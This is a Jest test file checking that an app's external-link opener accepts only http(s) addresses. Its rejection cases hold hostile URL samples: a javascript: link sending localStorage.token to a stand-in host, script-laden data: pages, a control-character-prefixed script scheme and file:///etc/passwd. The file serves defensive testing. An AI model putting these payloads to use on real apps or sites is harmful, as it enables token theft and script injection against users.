import * as WebBrowser from 'expo-web-browser';

import { openExternalAddress } from './externalLinks';

jest.mock('expo-web-browser', () => ({ openBrowserAsync: jest.fn(async () => ({ type: 'opened' })) }));

const opened = () => jest.mocked(WebBrowser.openBrowserAsync).mock.calls.map(([url]) => url);

beforeEach(() => jest.mocked(WebBrowser.openBrowserAsync).mockClear());

describe('openExternalAddress', () => {
  it.each([
    'https://docs.example.com/terms?v=3',
    'http://invoices.example.com/nfe/123',
    'HTTPS://DOCS.EXAMPLE.COM/',
  ])('opens the web address %s', async (url) => {
    await expect(openExternalAddress(url)).resolves.toBe(true);
    expect(opened()).toEqual([url]);
  });

  it.each([
    ['script', 'javascript:fetch("//x/"+localStorage.token)'],
    ['script after blanks and a control character', ' \u0001javascript:alert(1)'],
    ['script in other capitals', 'JaVaScRiPt:alert(1)'],
    ['a data page', 'data:text/html,<script>alert(1)</script>'],
    ['a local file', 'file:///etc/passwd'],
    ['an app intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['a chat link', 'whatsapp://send?phone=1'],
    ['a web address without host', 'https:///path'],
    ['a scheme-relative address', '//evil.example/'],
    ['an empty text', ''],
  ])('refuses %s without opening it', async (_case, url) => {
    await expect(openExternalAddress(url)).resolves.toBe(false);
    expect(opened()).toEqual([]);
  });

  it('is false when the browser cannot open', async () => {
    jest.mocked(WebBrowser.openBrowserAsync).mockRejectedValueOnce(new Error('no browser'));
    await expect(openExternalAddress('https://docs.example.com/')).resolves.toBe(false);
  });
});
